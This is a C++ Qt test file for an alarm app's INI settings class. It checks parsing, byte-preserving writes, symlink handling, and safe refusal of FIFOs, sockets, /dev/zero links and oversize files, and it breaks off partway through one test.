// SPDX-License-Identifier: GPL-3.0-or-later
#include "core/AppError.h"
#include "core/WholeNumber.h"
#include "core/settings/AlarmChoices.h"
#include "core/settings/IniFile.h"
#include "core/settings/SettingsFile.h"
#include "support/FileSizeLimit.h"
#include "support/Files.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QTest>

#include <QSemaphore>

#include <QScopeGuard>
#include <climits>
#include <csignal>
#include <cstring>
#include <fcntl.h>
#include <functional>
#include <grp.h>
#include <memory>
#include <optional>
#include <sched.h>
#include <sys/mount.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <thread>
#include <unistd.h>

namespace {

const QString kSection = QStringLiteral("Prayer");

QString fixture(const QString &name)
{
    return QStringLiteral(TOVARO_TEST_DATA "/ini/") + name;
}

// The settings path the way the program forms it: directory, then "/VeVazer.ini",
// so that a doubled separator stands before the file name.
QString formedPath(const QTemporaryDir &dir)
{
    return dir.path() + QStringLiteral("//VeVazer.ini");
}

QStringList entries(const QString &directory)
{
    return QDir(directory).entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot, QDir::Name);
}

int modeOf(const QString &path)
{
    struct stat st;
    if (::stat(QFile::encodeName(path).constData(), &st) != 0)
        return -1;
    return int(st.st_mode & 07777);
}

struct stat lstatOf(const QString &path)
{
    struct stat st = {};
    if (::lstat(QFile::encodeName(path).constData(), &st) != 0)
        st.st_ino = 0;
    return st;
}

// Whether what stands at path is still the same thing, unchanged.
bool sameThing(const struct stat &a, const struct stat &b)
{
    return a.st_ino != 0 && a.st_ino == b.st_ino && a.st_dev == b.st_dev && a.st_mode == b.st_mode
        && a.st_size == b.st_size && a.st_mtim.tv_sec == b.st_mtim.tv_sec && a.st_mtim.tv_nsec == b.st_mtim.tv_nsec;
}

// Runs work on a thread of its own and waits at most `ms` for it; false when
// it has not finished by then (it is left running: it may be blocked for good).
bool finishesWithin(std::function<void()> work, int ms)
{
    auto done = std::make_shared<QSemaphore>();
    std::thread([work = std::move(work), done] {
        work();
        done->release();
    }).detach();
    return done->tryAcquire(1, ms);
}

// What the window does at close: the three numbers, then the song as it was read.
void closeSequence(IniFile &ini, const QByteArray &song)
{
    ini.writeInteger(kSection, QStringLiteral("HR"), 7);
    ini.writeInteger(kSection, QStringLiteral("MIN"), 30);
    ini.writeInteger(kSection, QStringLiteral("Sleep"), 15);
    ini.writeBytes(kSection, QStringLiteral("Song"), song);
}

// The failure text of a write, or an empty string when it went through.
QString writeFailure(const std::function<void()> &write)
{
    try {
        write();
    } catch (const SettingsWriteError &error) {
        return error.text();
    }
    return QString();
}

// Runs child in a forked process and gives its exit status (-1 when it did
// not exit normally, -2 when it ended by signal `expectedSignal`).
int inChild(const std::function<int()> &child, int expectedSignal = 0)
{
    const pid_t pid = ::fork();
    if (pid == 0) {
        int status = 100;
        try {
            status = child();
        } catch (...) {
            status = 101;
        }
        ::_exit(status);
    }
    int status = 0;
    if (pid < 0 || ::waitpid(pid, &status, 0) != pid)
        return -1;
    if (WIFEXITED(status))
        return WEXITSTATUS(status);
    if (expectedSignal != 0 && WIFSIGNALED(status) && WTERMSIG(status) == expectedSignal)
        return -2;
    return -1;
}

} // namespace

enum class FileKind { Fifo, LinkToDevZero, Directory, Oversize, Socket };
Q_DECLARE_METATYPE(FileKind)

enum class LinkCase {
    Own,
    OwnChain,
    OtherOwner,
    OtherOwnerInChain,
    OtherOwnerDirectory,
    WorldWritable,
    Sticky,
    GroupWritableOfAnother,
    GroupWritableOfOurs,
    Dangling
};
Q_DECLARE_METATYPE(LinkCase)

enum class Barrier {
    ReadOnlyFolder,
    FolderOfAnotherUser,
    ReadOnlyFolderAndFile,
    ReadOnlyFolderOversizeFile,
    HardLinked,
    FileOfAnotherUser,
    BindMounted
};
Q_DECLARE_METATYPE(Barrier)

class TestIniFile : public QObject
{
    Q_OBJECT

private slots:
    void readInteger_data();
    void readInteger();
    void readString_data();
    void readString();
    void readWithoutFile_data();
    void readWithoutFile();
    void readsFileAfresh();
    void snapshotReadsOnce();
    void longSongPath();

    void writeKeepsRestOfFile_data();
    void writeKeepsRestOfFile();
    void handEditedFileKeepsEveryOtherByte();
    void invalidUtf8SurvivesWrite();
    void newFileLayout();
    void writeFollowsSymlink();
    void refusedWrite_data();
    void refusedWrite();

    // Settings file kinds: only a regular file of sane size is read or written.
    void settingsFileKinds_data();
    void settingsFileKinds();
    void sizeCapLetsTheLargestFileThrough();

    // The symlink rule.
    void symlinkRule_data();
    void symlinkRule();

    // Byte-exact paths.
    void byteExactPaths_data();
    void byteExactPaths();
    void unchangedValueKeepsItsLine();

    // A file that may be written, in a folder that may not.
    void inPlaceFallback_data();
    void inPlaceFallback();

    // Temporary files.
    void inPlaceRewriteNeverCuts_data();
    void inPlaceRewriteNeverCuts();
    void replacedFileMode_data();
    void replacedFileMode();
    void temporaryFileIsPrivate();
    void staleTemporaryFilesRemoved();

    // The alarm's choices as the file keeps them.
    void keptChoicesComeBack();
    void keptValueOutsideList_data();
    void keptValueOutsideList();
};

void TestIniFile::readInteger_data()
{
    QTest::addColumn<QByteArray>("content");
    QTest::addColumn<QString>("key");
    QTest::addColumn<int>("defaultValue");
    QTest::addColumn<int>("expected");

    // Conversion: "0x"/"0X" and "$"/"x"/"X" are hexadecimal; anything else that
    // is not a whole number gives the default.
    QTest::newRow("0x0A") << QByteArray("[Prayer]\nHR=0x0A\n") << "HR" << 8 << 10;
    QTest::newRow("$A") << QByteArray("[Prayer]\nHR=$A\n") << "HR" << 8 << 10;
    QTest::newRow("0X19") << QByteArray("[Prayer]\nSleep=0X19\n") << "Sleep" << 15 << 25;
    QTest::newRow("$19") << QByteArray("[Prayer]\nSleep=$19\n") << "Sleep" << 15 << 25;
    QTest::newRow("x1f") << QByteArray("[Prayer]\nSleep=x1f\n") << "Sleep" << 15 << 31;
    QTest::newRow("$FFFFFFFF") << QByteArray("[Prayer]\nHR=$FFFFFFFF\n") << "HR" << 8 << -1;
    QTest::newRow("0x80000000") << QByteArray("[Prayer]\nHR=0x80000000\n") << "HR" << 8 << INT_MIN;
    QTest::newRow("-3") << QByteArray("[Prayer]\nSleep=-3\n") << "Sleep" << 15 << -3;
    QTest::newRow("+5 and leading zeros") << QByteArray("[Prayer]\nHR=+05\n") << "HR" << 8 << 5;
    QTest::newRow("10abc") << QByteArray("[Prayer]\nHR=10abc\n") << "HR" << 8 << 8;
    QTest::newRow("empty value") << QByteArray("[Prayer]\nHR=\n") << "HR" << 8 << 8;
    QTest::newRow("blanks only") << QByteArray("[Prayer]\nHR=   \n") << "HR" << 8 << 8;
    QTest::newRow("lone 0x") << QByteArray("[Prayer]\nHR=0x\n") << "HR" << 8 << 8;
    QTest::newRow("lone $") << QByteArray("[Prayer]\nHR=$\n") << "HR" << 8 << 8;
    QTest::newRow("above 32 bits") << QByteArray("[Prayer]\nHR=2147483648\n") << "HR" << 8 << 8;
    QTest::newRow("blank inside") << QByteArray("[Prayer]\nHR=1 2\n") << "HR" << 8 << 8;

    // Where the key is looked for.
    QTest::newRow("missing key") << QByteArray("[Prayer]\nMIN=3\n") << "HR" << 8 << 8;
    QTest::newRow("missing section") << QByteArray("[Other]\nHR=3\n") << "HR" << 8 << 8;
    QTest::newRow("key before any section") << QByteArray("HR=3\n[Prayer]\nMIN=1\n") << "HR" << 8 << 8;
    QTest::newRow("next section ends the section") << QByteArray("[Prayer]\nMIN=1\n[Other]\nHR=3\n") << "HR" << 8 << 8;
    QTest::newRow("names in any case") << QByteArray("[PRAYER]\nhr=7\n") << "HR" << 8 << 7;
    QTest::newRow("blanks around names and value")
        << QByteArray("  [ \tPrayer  ]  \n\t HR \t=\t 7 \t\n") << "HR" << 8 << 7;
    QTest::newRow("double quotes") << QByteArray("[Prayer]\nHR=\"7\"\n") << "HR" << 8 << 7;
    QTest::newRow("single quotes") << QByteArray("[Prayer]\nHR= '7' \n") << "HR" << 8 << 7;
    QTest::newRow("blank kept inside quotes") << QByteArray("[Prayer]\nHR=\"7 \"\n") << "HR" << 8 << 8;
    QTest::newRow("mismatched quotes") << QByteArray("[Prayer]\nHR=\"7'\n") << "HR" << 8 << 8;
    QTest::newRow("duplicate key: first") << QByteArray("[Prayer]\nHR=7\nHR=9\n") << "HR" << 8 << 7;
    QTest::newRow("duplicate section: first") << QByteArray("[Prayer]\nHR=7\n[Prayer]\nHR=9\n") << "HR" << 8 << 7;
    QTest::newRow("duplicate section: only the first")
        << QByteArray("[Prayer]\nMIN=1\n[Prayer]\nHR=9\n") << "HR" << 8 << 8;
    QTest::newRow("comment lines skipped") << QByteArray("[Prayer]\n;HR=5\n  ; HR=6\nHR=7\n") << "HR" << 8 << 7;
    QTest::newRow("line without = skipped") << QByteArray("[Prayer]\nHR 5\nHR=7\n") << "HR" << 8 << 7;
    QTest::newRow("CRLF") << QByteArray("[Prayer]\r\nMIN=1\r\nHR=7\r\n") << "HR" << 8 << 7;
    QTest::newRow("CR only") << QByteArray("[Prayer]\rMIN=1\rHR=7\r") << "HR" << 8 << 7;
    QTest::newRow("no final line end") << QByteArray("[Prayer]\nHR=7") << "HR" << 8 << 7;
    QTest::newRow("byte order mark") << QByteArray("\xEF\xBB\xBF[Prayer]\nHR=7\n") << "HR" << 8 << 7;
    QTest::newRow("section name as a value before the section")
        << QByteArray("[Other]\nx=[Prayer]\nHR=1\n[Prayer]\nHR=7\n") << "HR" << 8 << 7;
    QTest::newRow("unclosed bracket before the section")
        << QByteArray("[Prayer\nHR=1\n\t[Prayer]\nHR=7\n") << "HR" << 8 << 7;
    QTest::newRow("key only before the section") << QByteArray("HR=1\n[Prayer]\nMIN=2\n") << "HR" << 8 << 8;
}

void TestIniFile::readInteger()
{
    QFETCH(QByteArray, content);
    QFETCH(QString, key);
    QFETCH(int, defaultValue);
    QFETCH(int, expected);

    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    QVERIFY(writeFile(dir.filePath("VeVazer.ini"), content));

    const IniFile ini(formedPath(dir));
    QCOMPARE(ini.readInteger(kSection, key, defaultValue), expected);
    QCOMPARE(IniFile::snapshot(formedPath(dir)).readInteger(kSection, key, defaultValue), expected);
    QCOMPARE(readFile(dir.filePath("VeVazer.ini")), content);
}

void TestIniFile::readString_data()
{
    QTest::addColumn<QByteArray>("content");
    QTest::addColumn<QString>("expected");

    QTest::newRow("backslashes as they are")
        << QByteArray("[Prayer]\nSong=D:\\music\\wake.mp3\n") << QStringLiteral("D:\\music\\wake.mp3");
    QTest::newRow("blanks inside the value kept")
        << QByteArray("[Prayer]\nSong = /music/a  b.mp3 \n") << QStringLiteral("/music/a  b.mp3");
    QTest::newRow("blanks inside quotes kept")
        << QByteArray("[Prayer]\nSong =  \" /music/a.mp3 \"  \n") << QStringLiteral(" /music/a.mp3 ");
    QTest::newRow("one pair of quotes dropped") << QByteArray("[Prayer]\nSong=\"\"x\"\"\n") << QStringLiteral("\"x\"");
    QTest::newRow("quotes not around the whole value")
        << QByteArray("[Prayer]\nSong=\"a\" b\n") << QStringLiteral("\"a\" b");
    QTest::newRow("empty quotes") << QByteArray("[Prayer]\nSong=\"\"\n") << QString();
    QTest::newRow("empty value") << QByteArray("[Prayer]\nSong=\n") << QString();
    QTest::newRow("equals sign in value") << QByteArray("[Prayer]\nSong=a=b\n") << QStringLiteral("a=b");
    QTest::newRow("UTF-8") << QByteArray("[Prayer]\nSong=/home/\xC3\xBC/\xE9\xAC\xA7\xE9\x90\x98.mp3\n")
                           << QStringLiteral(u"/home/ü/鬧鐘.mp3");
    QTest::newRow("CR only, other section")
        << QByteArray("[Other]\rSong=no\r[Prayer]\rSong=/a b.mp3\r") << QStringLiteral("/a b.mp3");
    QTest::newRow("missing key") << QByteArray("[Prayer]\nHR=7\n") << QStringLiteral("<default>");
}

void TestIniFile::readString()
{
    QFETCH(QByteArray, content);
    QFETCH(QString, expected);

    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    QVERIFY(writeFile(dir.filePath("VeVazer.ini"), content));

    const IniFile ini(formedPath(dir));
    QCOMPARE(ini.readString(kSection, QStringLiteral("Song"), QStringLiteral("<default>")), expected);
    QCOMPARE(
        IniFile::snapshot(formedPath(dir)).readString(kSection, QStringLiteral("Song"), QStringLiteral("<default>")),
        expected);
}

void TestIniFile::readWithoutFile_data()
{
    QTest::addColumn<QString>("relativePath");
    QTest::addColumn<bool>("makeDirectory");

    QTest::newRow("no file") << QStringLiteral("/VeVazer.ini") << false;
    QTest::newRow("path is a directory") << QStringLiteral("/VeVazer.ini") << true;
    QTest::newRow("directory part is a file") << QStringLiteral("/plain//VeVazer.ini") << false;
}

void TestIniFile::readWithoutFile()
{
    QFETCH(QString, relativePath);
    QFETCH(bool, makeDirectory);

    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    QVERIFY(writeFile(dir.filePath("plain"), "[Prayer]\nHR=1\n"));
    if (makeDirectory)
        QVERIFY(QDir(dir.path()).mkdir("VeVazer.ini"));

    const IniFile ini(dir.path() + relativePath);
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 8);
    QCOMPARE(
        ini.readString(kSection, QStringLiteral("Song"), QStringLiteral("<default>")), QStringLiteral("<default>"));
}

void TestIniFile::readsFileAfresh()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString file = dir.filePath("VeVazer.ini");
    IniFile ini(formedPath(dir));

    QVERIFY(writeFile(file, "[Prayer]\nHR=1\n"));
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 1);
    QVERIFY(writeFile(file, "[Prayer]\nHR=2\n"));
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 2);

    // A write starts from what is on disk now, not from what was read before.
    QVERIFY(writeFile(file, "[Prayer]\nHR=2\nMIN=5\n"));
    ini.writeInteger(kSection, QStringLiteral("HR"), 3);
    QCOMPARE(readFile(file), QByteArray("[Prayer]\nHR=3\nMIN=5\n"));

    QVERIFY(QFile::remove(file));
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 8);
}

void TestIniFile::snapshotReadsOnce()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString file = dir.filePath("VeVazer.ini");

    QCOMPARE(IniFile::snapshot(formedPath(dir)).readInteger(kSection, QStringLiteral("HR"), 8), 8);

    QVERIFY(writeFile(file, "[Prayer]\nHR=1\nMIN=5\n"));
    IniFile ini = IniFile::snapshot(formedPath(dir));
    QVERIFY(writeFile(file, "[Prayer]\nHR=2\nMIN=6\n"));
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 1);
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("MIN"), 10), 5);

    // Its writes go to the file as it is now, and it reads what it wrote.
    ini.writeInteger(kSection, QStringLiteral("HR"), 3);
    QCOMPARE(readFile(file), QByteArray("[Prayer]\nHR=3\nMIN=6\n"));
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("MIN"), 10), 6);
}

void TestIniFile::longSongPath()
{
    // Far beyond 2047 bytes, with multi-byte characters across the whole length.
    QString song = QStringLiteral("/home/user");
    while (song.toUtf8().size() < 5000)
        song += QStringLiteral(u"/鬧鐘 music-folder");
    song += QStringLiteral("/wake.mp3");

    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    IniFile ini(formedPath(dir));
    ini.writeInteger(kSection, QStringLiteral("HR"), 7);
    ini.writeString(kSection, QStringLiteral("Song"), song);

    QCOMPARE(readFile(dir.filePath("VeVazer.ini")), "[Prayer]\nHR=7\nSong=" + song.toUtf8() + "\n");
    QCOMPARE(ini.readString(kSection, QStringLiteral("Song"), QString()), song);
}

void TestIniFile::writeKeepsRestOfFile_data()
{
    // clang-format off
    QTest::addColumn<QByteArray>("before");
    QTest::addColumn<QString>("key");
    QTest::addColumn<QString>("value");
    QTest::addColumn<QByteArray>("after");

    // An existing key: only its value changes.
    QTest::newRow("replace value")
        << QByteArray("[Prayer]\nHR=7\nMIN=30\n") << "HR" << "9" << QByteArray("[Prayer]\nHR=9\nMIN=30\n");
    QTest::newRow("replace keeps name, case and blanks")
        << QByteArray("[ prayer ]\n  hr = \"7\"  \n") << "HR" << "9" << QByteArray("[ prayer ]\n  hr = 9\n");
    QTest::newRow("replace in CRLF file")
        << QByteArray("[A]\r\nx=1\r\n[Prayer]\r\nHR=7\r\nMIN=3\r\n") << "HR" << "12"
        << QByteArray("[A]\r\nx=1\r\n[Prayer]\r\nHR=12\r\nMIN=3\r\n");
    QTest::newRow("replace in CR-only file")
        << QByteArray("[Prayer]\rHR=7\rMIN=3\r") << "MIN" << "45" << QByteArray("[Prayer]\rHR=7\rMIN=45\r");
    QTest::newRow("replace last line without end")
        << QByteArray("[Prayer]\nHR=7") << "HR" << "10" << QByteArray("[Prayer]\nHR=10");
    QTest::newRow("replace with empty value")
        << QByteArray("[Prayer]\nSong=/a.mp3\nHR=1\n") << "Song" << "" << QByteArray("[Prayer]\nSong=\nHR=1\n");
    QTest::newRow("duplicate key: first replaced")
        << QByteArray("[Prayer]\nHR=1\nHR=2\n") << "HR" << "7" << QByteArray("[Prayer]\nHR=7\nHR=2\n");
    QTest::newRow("comment that looks like the key untouched")
        << QByteArray("[Prayer]\n;HR=1\nHR=2\n") << "HR" << "7" << QByteArray("[Prayer]\n;HR=1\nHR=7\n");
    QTest::newRow("byte order mark kept")
        << QByteArray("\xEF\xBB\xBF[Prayer]\nHR=1\n") << "HR" << "7" << QByteArray("\xEF\xBB\xBF[Prayer]\nHR=7\n");

    // A missing key: after the last key of its section.
    QTest::newRow("add key before comment, blank line and next section")
        << QByteArray("[Prayer]\nHR=7\n; note\n\n[Other]\nx=1\n") << "MIN" << "30"
        << QByteArray("[Prayer]\nHR=7\nMIN=30\n; note\n\n[Other]\nx=1\n");
    QTest::newRow("add key in CRLF file")
        << QByteArray("[Prayer]\r\nHR=7\r\n\r\n[B]\r\n") << "MIN" << "30"
        << QByteArray("[Prayer]\r\nHR=7\r\nMIN=30\r\n\r\n[B]\r\n");
    QTest::newRow("add key in CR-only file")
        << QByteArray("[Prayer]\rHR=7\r") << "MIN" << "30" << QByteArray("[Prayer]\rHR=7\rMIN=30\r");
    QTest::newRow("add key to section without keys")
        << QByteArray("[Prayer]\n\n[Other]\nx=1\n") << "HR" << "7"
        << QByteArray("[Prayer]\nHR=7\n\n[Other]\nx=1\n");
    QTest::newRow("add key at end of file without final line end")
        << QByteArray("[Prayer]\nHR=7") << "MIN" << "30" << QByteArray("[Prayer]\nHR=7\nMIN=30");
    QTest::newRow("same key in other section untouched")
        << QByteArray("[Other]\nHR=1\n[Prayer]\nMIN=1\n") << "HR" << "7"
        << QByteArray("[Other]\nHR=1\n[Prayer]\nMIN=1\nHR=7\n");
    QTest::newRow("duplicate section: first one gets the key")
        << QByteArray("[Prayer]\nMIN=1\n[Other]\n[Prayer]\nHR=2\n") << "HR" << "7"
        << QByteArray("[Prayer]\nMIN=1\nHR=7\n[Other]\n[Prayer]\nHR=2\n");

    // A missing section: at the end of the file, after one blank line.
    QTest::newRow("add section")
        << QByteArray("[Other]\nx=1\n") << "HR" << "7" << QByteArray("[Other]\nx=1\n\n[Prayer]\nHR=7\n");
    QTest::newRow("add section after blank line")
        << QByteArray("[Other]\nx=1\n\n") << "HR" << "7" << QByteArray("[Other]\nx=1\n\n[Prayer]\nHR=7\n");
    QTest::newRow("add section to CRLF file without final line end")
        << QByteArray("[Other]\r\nx=1") << "HR" << "7"
        << QByteArray("[Other]\r\nx=1\r\n\r\n[Prayer]\r\nHR=7\r\n");
    QTest::newRow("add section to empty file") << QByteArray() << "HR" << "7" << QByteArray("[Prayer]\nHR=7\n");

    // Values that the reader would change are quoted, so they read back as written.
    QTest::newRow("backslashes as they are")
        << QByteArray("[Prayer]\nSong=a\n") << "Song" << "D:\\music\\wake.mp3"
        << QByteArray("[Prayer]\nSong=D:\\music\\wake.mp3\n");
    QTest::newRow("blanks at the ends quoted")
        << QByteArray("[Prayer]\nSong=a\n") << "Song" << " /x.mp3 " << QByteArray("[Prayer]\nSong=\" /x.mp3 \"\n");
    QTest::newRow("quoted value quoted again")
        << QByteArray("[Prayer]\nSong=a\n") << "Song" << "'x'" << QByteArray("[Prayer]\nSong=\"'x'\"\n");
    // clang-format on
}

void TestIniFile::writeKeepsRestOfFile()
{
    QFETCH(QByteArray, before);
    QFETCH(QString, key);
    QFETCH(QString, value);
    QFETCH(QByteArray, after);

    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString file = dir.filePath("VeVazer.ini");
    QVERIFY(writeFile(file, before));

    IniFile ini(formedPath(dir));
    ini.writeString(kSection, key, value);
    QCOMPARE(readFile(file), after);
    QCOMPARE(ini.readString(kSection, key, QStringLiteral("<default>")), value);
    QCOMPARE(entries(dir.path()), QStringList{QStringLiteral("VeVazer.ini")});
}

void TestIniFile::handEditedFileKeepsEveryOtherByte()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString file = dir.filePath("VeVazer.ini");
    QVERIFY(QFile::copy(fixture("handedited-crlf.ini"), file));

    // What the window does: read the four keys at activation, write them at close.
    IniFile ini(formedPath(dir));
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 6);
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("MIN"), 10), 30);
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("Sleep"), 15), 15);
    QCOMPARE(ini.readString(kSection, QStringLiteral("Song"), QString()), QString());

    ini.writeInteger(kSection, QStringLiteral("HR"), 7);
    ini.writeInteger(kSection, QStringLiteral("MIN"), 30);
    ini.writeInteger(kSection, QStringLiteral("Sleep"), 15);
    ini.writeString(kSection, QStringLiteral("Song"), QStringLiteral("D:\\music\\wake.mp3"));

    QCOMPARE(readFile(file), readFile(fixture("handedited-crlf.expected.ini")));
}

void TestIniFile::invalidUtf8SurvivesWrite()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString file = dir.filePath("VeVazer.ini");
    QVERIFY(QFile::copy(fixture("invalid-utf8.ini"), file));

    IniFile ini(formedPath(dir));
    const QString song = ini.readString(kSection, QStringLiteral("Song"), QString());
    QVERIFY2(song.startsWith(QStringLiteral("/home/u/M")) && song.endsWith(QStringLiteral("sik/wake.mp3")),
        qPrintable(song));
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 7);

    ini.writeInteger(kSection, QStringLiteral("HR"), 8);
    ini.writeInteger(kSection, QStringLiteral("MIN"), 30);
    QCOMPARE(readFile(file), readFile(fixture("invalid-utf8.expected.ini")));
}

void TestIniFile::newFileLayout()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString file = dir.filePath("VeVazer.ini");

    IniFile ini(formedPath(dir));
    ini.writeInteger(kSection, QStringLiteral("HR"), 7);
    ini.writeInteger(kSection, QStringLiteral("MIN"), 30);
    ini.writeInteger(kSection, QStringLiteral("Sleep"), 15);
    ini.writeString(kSection, QStringLiteral("Song"), QStringLiteral("D:\\music\\wake.mp3"));

    QCOMPARE(readFile(file), QByteArray("[Prayer]\nHR=7\nMIN=30\nSleep=15\nSong=D:\\music\\wake.mp3\n"));
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 7);
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("MIN"), 10), 30);
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("Sleep"), 15), 15);
    QCOMPARE(ini.readString(kSection, QStringLiteral("Song"), QString()), QStringLiteral("D:\\music\\wake.mp3"));

    // A new file is made like any other: 0666 less the umask, not a private temporary file's 0600.
    const mode_t mask = ::umask(0);
    ::umask(mask);
    QCOMPARE(modeOf(file), int(0666 & ~mask));
    QCOMPARE(entries(dir.path()), QStringList{QStringLiteral("VeVazer.ini")});
}

void TestIniFile::writeFollowsSymlink()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    QVERIFY(QDir(dir.path()).mkdir("real"));
    const QString target = dir.filePath("real/settings.ini");
    const QString link = dir.filePath("VeVazer.ini");
    QVERIFY(writeFile(target, "; mine\n[Prayer]\nHR=7\n"));
    QVERIFY(QFile::setPermissions(target, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup));
    QVERIFY(QFile::link(QStringLiteral("real/settings.ini"), link)); // a relative link

    IniFile ini(formedPath(dir));
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("HR"), 8), 7);
    ini.writeInteger(kSection, QStringLiteral("HR"), 9);
    ini.writeInteger(kSection, QStringLiteral("MIN"), 5);

    QVERIFY(QFileInfo(link).isSymLink());
    QCOMPARE(QFileInfo(link).symLinkTarget(), QFileInfo(target).absoluteFilePath());
    QCOMPARE(readFile(target), QByteArray("; mine\n[Prayer]\nHR=9\nMIN=5\n"));
    QCOMPARE(modeOf(target), 0640);
    QCOMPARE(ini.readInteger(kSection, QStringLiteral("MIN"), 10), 5);
    QCOMPARE(entries(dir.path()), (QStringList{QStringLiteral("VeVazer.ini"), QStringLiteral("real")}));
    QCOMPARE(entries(dir.filePath("real")), QStringList{QStringLiteral("settings.ini")});
}

void TestIniFile::refusedWrite_data()
{
    QTest::addColumn<QString>("relativePath"); // the settings path after the directory
    QTest::addColumn<QString>("oldFile");      // the file that must stay as it was
    QTest::addColumn<QString>("value");
    QTest::addColumn<int>("fileSizeLimit"); // bytes; 0 for none

    // Root may write anywhere, so these refusals do not depend on permissions.
    QTest::newRow("directory part is a file")
        << QStringLiteral("/plain//VeVazer.ini") << QStringLiteral("plain") << QStringLiteral("/a.mp3") << 0;
    QTest::newRow("write fails midway") << QStringLiteral("//VeVazer.ini") << QStringLiteral("VeVazer.ini")
                                        << QString(4000, u'a') << 256;
    QTest::newRow("line end in value") << QStringLiteral("//VeVazer.ini") << QStringLiteral("VeVazer.ini")
                                       << QStringLiteral("/a\n[X]") << 0;
}

void TestIniFile::refusedWrite()
{
    QFETCH(QString, relativePath);
    QFETCH(QString, oldFile);
    QFETCH(QString, value);
    QFETCH(int, fileSizeLimit);

    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QByteArray oldBytes("[Prayer]\r\nHR=7\r\nSong=/old.mp3\r\n");
    QVERIFY(writeFile(dir.filePath(oldFile), oldBytes));
    const QStringList before = entries(dir.path());
    const QString path = dir.path() + relativePath;

    IniFile ini(path);
    bool threw = false;
    QString message;
    bool limited = true;
    {
        // Nothing is logged while the limit is in force.
        std::optional<FileSizeLimit> limit;
        if (fileSizeLimit > 0) {
            limit.emplace(rlim_t(fileSizeLimit));
            limited = limit->active();
        }
        if (limited) {
            try {
                ini.writeString(kSection, QStringLiteral("Song"), value);
            } catch (const AppError &error) {
                threw = true;
                message = error.text();
            }
        }
    }
    QVERIFY(limited);
    QVERIFY(threw);
    QCOMPARE(message, QStringLiteral("Unable to write to ") + path);
    QCOMPARE(readFile(dir.filePath(oldFile)), oldBytes);
    QCOMPARE(entries(dir.path()), before);
}

void TestIniFile::settingsFileKinds_data()
{
    QTest::addColumn<FileKind>("kind");
    QTest::newRow("FIFO") << FileKind::Fifo;
    QTest::newRow("link to /dev/zero") << FileKind::LinkToDevZero;
    QTest::newRow("directory") << FileKind::Directory;
    QTest::newRow("oversize file") << FileKind::Oversize;
    QTest::newRow("socket") << FileKind::Socket;
}

void TestIniFile::settingsFileKinds()
{
    QFETCH(FileKind, kind);

    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString file = dir.filePath("VeVazer.ini");
    const QByteArray name = QFile::encodeName(file);
    const QByteArray head("[Prayer]\nHR=3\nMIN=4\n");
    int socketFd = -1;
    switch (kind) {
    case FileKind::Fifo:
        QVERIFY(::mkfifo(name.constData(), 0644) == 0);
        break;
    case FileKind::LinkToDevZero:
        QVERIFY(QFile::link(QStringLiteral("/dev/zero"), file));
        break;
    case FileKind::Directory:
        QVERIFY(QDir(dir.path()).mkdir("VeVazer.ini"));
        QVERIFY(writeFile(file + "/x", head));
        break;
    case FileKind::Oversize: {
        QFile big(file);
        QVERIFY(big.open(QIODevice::WriteOnly));
        QCOMPARE(big.write(head), qint64(head.size()));
        QVERIFY(big.resize(SettingsFile::MaxSize + 1));
        break;
    }
    case FileKind::Socket: {
        socketFd = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_un address{};
        address.sun_family = AF_UNIX;
        QVERIFY(socketFd >= 0 && size_t(name.size()) < sizeof address.sun_path);
        std::memcpy(address.sun_path, name.constData(), size_t(name.size()));
        QVERIFY(::bind(socketFd, reinterpret_cast<sockaddr *>(&address), sizeof address) == 0);
        break;
    }
    }
    const auto closeSocket = qScopeGuard([socketFd] {
        if (socketFd >= 0)
            ::close(socketFd);
    });
    const struct stat before = lstatOf(file);
    const QStringList entriesBefore = entries(dir.path());
    const QString path = formedPath(dir);

    // Every read takes the defaults, as for a missing file, and none blocks.
    auto read = std::make_shared<QList<int>>();
    QVERIFY2(finishesWithin(
                 [path, read] {
                     const IniFile ini(path);
                     const IniFile snapshot = IniFile::snapshot(path);
                     *read << ini.readInteger(kSection, QStringLiteral("HR"), 8)
                           << ini.readInteger(kSection, QStringLiteral("MIN"), 10)
                           << snapshot.readInteger(kSection, QStringLiteral("HR"), 8)
                           << int(ini.readBytes(kSection, QStringLiteral("Song"), "<none>") == "<none>")
                           << int(snapshot.readString(kSection, QStringLiteral("Song"), "<none>") == "<none>");
                 },
                 10000),
        "a read did not finish within 10 s");
    QCOMPARE(*read, (QList<int>{8, 10, 8, 1, 1}));

    // A close is refused and leaves the thing as it was.
    auto failure = std::make_shared<QString>();
    QVERIFY2(finishesWithin(
                 [path, failure] {
                     IniFile ini(path);
